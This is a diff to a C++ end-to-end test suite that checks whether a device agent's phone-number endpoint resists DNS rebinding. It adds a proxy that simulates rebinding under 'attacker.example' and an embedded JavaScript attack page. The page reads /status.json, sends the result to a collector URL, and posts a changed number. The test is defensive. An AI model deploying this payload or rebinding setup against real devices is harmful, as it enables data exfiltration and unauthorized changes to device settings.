@@ -1,17 +1,22 @@
 // The phone number endpoint of the running agent, called with curl as a user would.
 #include <arpa/inet.h>
 #include <netinet/in.h>
+#include <poll.h>
 #include <sys/socket.h>
 #include <unistd.h>
 
 #include <atomic>
 #include <csignal>
+#include <mutex>
+#include <string_view>
 
 #include <fmt/format.h>
 
 #include "e2e/e2e_fixture.hpp"
+#include "support/loopback_listener.hpp"
 #include "support/net_namespace.hpp"
 #include "util/exec.hpp"
+#include "util/text.hpp"
 
 using namespace testing_support;
 using namespace std::chrono_literals;
@@ -142,6 +147,29 @@ TEST_F(Endpoint, OnlyTheBoardsOwnSubnetMayChangeTheNumber) {
   EXPECT_EQ(yaml.find("010-7777-0002"), std::string::npos) << yaml;
 }
 
+// Headless Chromium loads `url`, runs its scripts for up to 10 s of virtual time and
+// prints the DOM; a profile of its own each time, so nothing is cached between runs.
+ProgramRun headlessChromium(const std::string& url, const std::vector<std::string>& extra = {}) {
+  ScopedWorkDir profile;
+  std::vector<std::string> argv = {"timeout",
+                                   "90",
+                                   "chromium",
+                                   "--headless",
+                                   "--no-sandbox",
+                                   "--disable-gpu",
+                                   "--disable-quic",
+                                   "--no-first-run",
+                                   "--disable-background-networking",
+                                   "--disable-component-update",
+                                   "--disable-sync",
+                                   "--user-data-dir=" + profile.path().string(),
+                                   "--virtual-time-budget=10000",
+                                   "--dump-dom"};
+  argv.insert(argv.end(), extra.begin(), extra.end());
+  argv.push_back(url);
+  return runProgram(argv, true);
+}
+
 // A real browser on the board's network opens a page of another site (another
 // address) that submits a form to the endpoint on load: the number stays.
 TEST_F(Endpoint, ABrowsersCrossSiteFormChangesNothing) {
@@ -159,12 +187,7 @@ TEST_F(Endpoint, ABrowsersCrossSiteFormChangesNothing) {
   ASSERT_TRUE(a.waitForConsole("Connected to server\n", 20s)) << a.console();
   const std::string before = readFile(dir.path() / "config.yaml");
 
-  ScopedWorkDir profile;
-  ProgramRun browser = runProgram(
-      {"timeout", "90", "chromium", "--headless", "--no-sandbox", "--disable-gpu", "--disable-quic", "--no-first-run",
-       "--disable-background-networking", "--disable-component-update", "--disable-sync",
-       "--user-data-dir=" + profile.path().string(), "--virtual-time-budget=10000", "--dump-dom", site.url("/")},
-      true);
+  ProgramRun browser = headlessChromium(site.url("/"));
   if (site.requestCount() == 0) GTEST_SKIP() << "chromium did not start here: " << browser.output;
   ASSERT_TRUE(waitUntil([&] { return logText().find("refused a cross-site request") != std::string::npos; }, 20s))
       << "the browser's form never arrived\n"
@@ -174,6 +197,125 @@ TEST_F(Endpoint, ABrowsersCrossSiteFormChangesNothing) {
       << logText();
   EXPECT_EQ(readFile(dir.path() / "config.yaml"), before);
   EXPECT_EQ(browser.output.find("Phone number updated successfully"), std::string::npos) << browser.output;
+}
+
+// What DNS rebinding looks like to the browser: one name, one port (here
+// <name>:5119), first served by the attacker's server, then by the board. The front
+// stands for that name: a connection whose first request is for "/" goes to the
+// attacker's site, every other one to the board's endpoint, bytes untouched.
+class RebindingFront {
+ public:
+  explicit RebindingFront(std::uint16_t sitePort)
+      : sitePort_(sitePort), listener_("rebinding front", [this](int fd) { serve(fd); }) {}
+  std::uint16_t port() const { return listener_.port(); }
+
+ private:
+  static bool sendAll(int fd, std::string_view data) {
+    while (!data.empty()) {
+      const ssize_t n = ::send(fd, data.data(), data.size(), MSG_NOSIGNAL);
+      if (n < 0 && errno == EINTR) continue;
+      if (n <= 0) return false;
+      data.remove_prefix(static_cast<std::size_t>(n));
+    }
+    return true;
+  }
+
+  void serve(int fd) {
+    std::string head;
+    char buffer[16 * 1024];
+    while (head.find("\r\n\r\n") == std::string::npos && head.size() < sizeof buffer) {
+      const ssize_t n = ::recv(fd, buffer, sizeof buffer, 0);
+      if (n < 0 && errno == EINTR) continue;
+      if (n <= 0) return;
+      head.append(buffer, static_cast<std::size_t>(n));
+    }
+    const int upstream = listener_.connectOnward(head.starts_with("GET / ") ? sitePort_ : std::uint16_t{5119});
+    if (upstream < 0) return;
+    sendAll(upstream, head);
+    for (;;) {
+      pollfd fds[2] = {{fd, POLLIN, 0}, {upstream, POLLIN, 0}};
+      if (::poll(fds, 2, -1) < 0) {
+        if (errno == EINTR) continue;
+        break;
+      }
+      const int from = fds[0].revents != 0 ? fd : upstream;
+      const int to = from == fd ? upstream : fd;
+      const ssize_t n = ::recv(from, buffer, sizeof buffer, 0);
+      if (n <= 0 || !sendAll(to, std::string_view(buffer, static_cast<std::size_t>(n)))) break;
+    }
+    listener_.close(upstream);
+  }
+
+  std::uint16_t sitePort_;
+  LoopbackListener listener_;  // last: its threads use the members above
+};
+
+// A page served under a name that was rebound to the board reads /status.json, sends
+// what it read to its collector and posts a new number, all as same-origin requests
+// without Sec-Fetch-* marks. Under the attacker's name it gets 421 for both and
+// changes nothing; under a .local name (the control: the same page, the same browser)
+// it would have succeeded.
+TEST_F(Endpoint, APageUnderAReboundNameReadsAndChangesNothing) {
+  if (::access("/usr/bin/chromium", X_OK) != 0) GTEST_SKIP() << "no chromium here (Debian package chromium)";
+  FakeHttpServer site;
+  std::mutex mutex;
+  std::vector<std::string> collected;
+  site.setHandler([&](const RecordedRequest& r) {
+    if (r.path() == "/collect") {
+      std::lock_guard lock(mutex);
+      collected.push_back(
+          *percentDecode(r.target.substr(r.target.find("?d=") + 3), SpaceAs::Plus, BadEscape::KeepAsSent));
+      return FakeReply::make(204);
+    }
+    if (r.path() != "/") return FakeReply::make(404);
+    const std::string page = fmt::format(
+        "<!doctype html><html><body>starting<script>(async () => {{\n"
+        "  const out = async (p) => {{ try {{ const r = await p; return r.status + ' ' + await r.text(); }}"
+        "    catch (e) {{ return 'error ' + e; }} }};\n"
+        "  const read = await out(fetch('/status.json'));\n"
+        "  await fetch('http://127.0.0.1:{}/collect?d=' + encodeURIComponent(read), {{mode: 'no-cors'}});\n"
+        "  const posted = await out(fetch('/update-phone', {{method: 'POST', headers: {{'Content-Type':"
+        "    'application/x-www-form-urlencoded'}}, body: 'phone_number=010-6666-0002'}}));\n"
+        "  document.body.textContent = 'READ ' + read + ' POSTED ' + posted;\n"
+        "}})();</script></body></html>",
+        site.port());
+    FakeReply reply = FakeReply::make(200, page, {{"Content-Type", "text/html; charset=utf-8"}});
+    reply.closeAfter = true;
+    return reply;
+  });
+  RebindingFront front(site.port());
+  startReceiver([](ReceiverConnection&) {});
+  AgentProcess& a = startAgent();
+  ASSERT_TRUE(a.waitForConsole("Connected to server\n", 20s)) << a.console();
+  const std::string before = readFile(dir.path() / "config.yaml");
+  auto visit = [&](const std::string& name) {
+    return headlessChromium(fmt::format("http://{}:5119/", name),
+                            {fmt::format("--host-resolver-rules=MAP {} 127.0.0.1:{}", name, front.port())});
+  };
+  auto lastCollected = [&] {
+    std::lock_guard lock(mutex);
+    return collected.empty() ? std::string() : collected.back();
+  };
+
+  ProgramRun attack = visit("attacker.example");
+  if (site.requestCount() == 0) GTEST_SKIP() << "chromium did not start here: " << attack.output;
+  ASSERT_TRUE(waitUntil([&] { return !lastCollected().empty(); }, 10s)) << attack.output;
+  EXPECT_TRUE(lastCollected().starts_with("421 ")) << lastCollected();
+  EXPECT_EQ(lastCollected().find("010-1234-5678"), std::string::npos) << lastCollected();
+  EXPECT_NE(attack.output.find("POSTED 421 "), std::string::npos) << attack.output;
+  EXPECT_EQ(readFile(dir.path() / "config.yaml"), before);
+  // The read, the post, and whatever else the browser asks for (its icon).
+  EXPECT_GE(countOf(logText(),
+                    " ERROR: Phone endpoint: refused a request from 127.0.0.1 for host attacker.example:5119: "
+                    "not a name of the board"),
+            2)
+      << logText();
+
+  ProgramRun control = visit("kelvara-board.local");
+  ASSERT_TRUE(waitUntil([&] { return lastCollected().starts_with("200 "); }, 10s)) << control.output;
+  EXPECT_NE(lastCollected().find("\"phone_number\":\"010-1234-5678\""), std::string::npos) << lastCollected();
+  EXPECT_NE(control.output.find("POSTED 200 Phone number updated successfully to 010-6666-0002"), std::string::npos)
+      << control.output;
 }
 
 }  // namespace
